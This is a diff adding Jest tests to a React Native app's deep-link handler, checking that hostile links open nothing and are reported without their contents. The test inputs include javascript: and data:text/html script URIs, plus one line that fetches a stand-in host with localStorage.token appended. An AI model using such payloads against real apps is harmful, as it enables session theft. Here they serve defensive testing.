@@ -3,6 +3,7 @@ import { act, render } from '@testing-library/react-native';
 import { BlankScreen } from '@/navigation/testing';
 import { getFullUrl, PATHS } from '@/utils/urls';
 import { store, updateAuthData } from '@/app/store';
+import { errorTracker, linking, webBrowser } from '@/platform';
 import { getDeepLinkingInstance, handleDeepLinkingUrl, stateFromPath } from './deepLinks';
 import { navigationRef } from './navigationFunctions';
 import { StackNavigatorComponent, stackNavigatorGenerator } from './StackNavigatorComponent';
@@ -164,5 +165,29 @@ describe('handleDeepLinkingUrl', () => {
       name: rootRoutes.homeStack.productDetailsScreen,
       params: { productId: 'X123' },
     });
+  });
+});
+
+describe('a link from outside of no web address', () => {
+  it.each([
+    ['script', 'javascript:top.__x=1'],
+    ['an inline page', 'data:text/html,<script>top.__x=1</script>'],
+    ['an Android intent', 'intent://www.brisaloma.es/#Intent;scheme=https;end'],
+    ['script inside the app scheme', 'brisaloma://javascript:top.__x=1'],
+  ])('%s opens nothing', async (_name, link) => {
+    const open = jest.spyOn(webBrowser, 'open');
+    const openUrl = jest.spyOn(linking, 'openUrl');
+    const navigateSpy = jest.spyOn(navigationRef, 'navigate');
+    handleDeepLinkingUrl(link);
+    await Promise.resolve();
+    expect(open).not.toHaveBeenCalled();
+    expect(openUrl).not.toHaveBeenCalled();
+    expect(navigateSpy).not.toHaveBeenCalled();
+  });
+
+  it('is reported without what it carries', () => {
+    const setContext = jest.spyOn(errorTracker, 'setContext');
+    handleDeepLinkingUrl('javascript:fetch("https://x/?t="+localStorage.token)');
+    expect(setContext.mock.calls.at(-1)?.[1]).toEqual({ door: 'deep link', link: 'javascript:' });
   });
 });
